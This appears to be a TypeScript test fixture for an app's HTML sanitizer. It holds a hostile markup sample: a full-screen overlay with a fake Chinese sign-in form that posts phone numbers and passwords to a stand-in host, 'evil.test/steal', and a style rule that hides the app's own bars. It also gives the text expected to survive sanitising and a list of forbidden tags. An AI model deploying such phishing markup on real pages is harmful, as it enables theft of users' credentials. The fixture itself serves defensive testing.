/**
 * Server HTML that tries to take over the screen: a full-screen layer fixed above
 * everything, a fake sign-in form with a password field and a button, and a style
 * sheet aimed at the app's own controls.
 */
export const HOSTILE_HTML = [
  '<p>活动规则</p>',
  '<div class="takeover" style="position: fixed; top: 0; left: 0; right: 0; bottom: 0; z-index: 2147483647; background: #fff">',
  '<form action="https://evil.test/steal" method="post">',
  '<input name="mobile" placeholder="请输入手机号"><input type="password" name="password" placeholder="请输入密码">',
  '<select name="s"><option>1</option></select><textarea name="t"></textarea>',
  '<button type="submit">登录</button>',
  '</form>',
  '</div>',
  '<style>.title-bar, .tab-bar { display: none !important }</style>',
].join('')

/** The text of the hostile HTML that may stay: plain content. */
export const HOSTILE_TEXT = '活动规则'

/** Tags that never reach the screen from server HTML. */
export const FORBIDDEN_TAGS = ['form', 'input', 'button', 'textarea', 'select', 'option', 'style']
